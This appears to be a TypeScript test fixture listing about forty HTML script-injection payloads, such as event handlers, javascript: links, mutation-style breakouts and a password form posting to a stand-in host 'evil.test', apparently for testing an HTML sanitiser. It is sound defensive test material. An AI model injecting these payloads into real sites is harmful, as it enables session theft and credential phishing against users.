// Script-injection vectors for server HTML: each sets `top.__ran`, raises a dialog or asks for an outside
// address if it ever gets to act.

/** Every vector sets this flag, raises a dialog or asks for an outside address when it gets to act. */
export const RUN = 'top.__ran=1;alert(1)'
export const OUT = 'https://evil.test'

/** name, markup, and whether the vector leaves an element open that takes in all the text after it */
export const VECTORS: [string, string, 'swallows'?][] = [
  ['script element', `<script>${RUN}</script>`],
  ['script in a paragraph', `<p>a<script src="${OUT}/s.js"></script>b</p>`],
  ['picture error handler', `<img src="x" onerror="${RUN}">`],
  ['svg load handler', `<svg onload="${RUN}"><circle r="1"/></svg>`],
  ['svg animate handler', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`],
  ['svg script link', `<svg><a xlink:href="javascript:${RUN}"><text y="20">svg link</text></a></svg>`],
  ['svg outside picture', `<svg><image href="${OUT}/svg.png"/></svg>`],
  ['hover handler', `<div onmouseover="${RUN}">hover me</div>`],
  ['toggle handler', `<details open ontoggle="${RUN}"><summary>s</summary>d</details>`],
  ['click handler on a link', `<a href="#" onclick="${RUN}">click handler</a>`],
  ['javascript link', `<a href="javascript:${RUN}">javascript link</a>`],
  ['javascript link with a tab', `<a href="jav&#x09;ascript:${RUN}">tabbed link</a>`],
  ['entity-encoded javascript link', `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;top.__ran=1">entity link</a>`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">vbscript link</a>'],
  ['data link', `<a href="data:text/html,<script>${RUN}</script>">data link</a>`],
  ['javascript frame', `<iframe src="javascript:${RUN}"></iframe>`],
  ['srcdoc frame', `<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>`],
  ['outside frame', `<iframe src="${OUT}/frame"></iframe>`],
  ['object and embed', `<object data="javascript:${RUN}"></object><embed src="${OUT}/embed">`],
  ['meta refresh to script', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['meta refresh away', `<meta http-equiv="refresh" content="0;url=${OUT}/refresh">`],
  ['base address', `<base href="${OUT}/"><img src="base.png"><a href="based">based link</a>`],
  ['style element import', `<style>@import url(${OUT}/import.css); .t-nav-bar{display:none}</style>`],
  ['style attribute picture', `<p style="background:url(${OUT}/bg.png)">styled paragraph</p>`],
  ['style sheet link', `<link rel="stylesheet" href="${OUT}/sheet.css">`],
  ['legacy background attribute', `<table background="${OUT}/table.png"><tr><td>cell</td></tr></table>`],
  ['picture source set', `<img src="/static/logo.png" srcset="${OUT}/srcset.png 1x">`],
  ['video poster', `<video poster="${OUT}/poster.png" src="${OUT}/v.mp4"></video><audio src="x" onerror="${RUN}"></audio>`],
  ['form with a password', `<form action="${OUT}/form"><input type="password" name="p" value="secret"><input type="submit" value="send"></form>`],
  ['picture input', `<input type="image" src="${OUT}/input.png">`],
  ['form without action', '<form><button>reload</button></form>'],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`, 'swallows'],
  ['title breakout', `<title><img src=x onerror=${RUN}></title>`],
  ['textarea breakout', `<textarea><img src=x onerror=${RUN}></textarea>`],
  ['math style confusion', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`, 'swallows'],
  ['svg style confusion', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`, 'swallows'],
  ['nested form confusion', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`, 'swallows'],
  ['entity-encoded script stays text', `&lt;script&gt;${RUN}&lt;/script&gt;`],
  ['title and alt rewrite breakout', `<img title="t src=" alt="a src=x onerror=${RUN} z">`],
  ['quote in a picture path', `<img src="/a&quot; onerror=&quot;${RUN}">`],
  ['full-screen overlay', '<div style="position:fixed;inset:0;z-index:9999;background:red">overlay</div>'],
  ['relative link', '<a href="terms.html" target="_blank">relative link</a>'],
  ['root link', '<a href="/">root link</a>'],
]
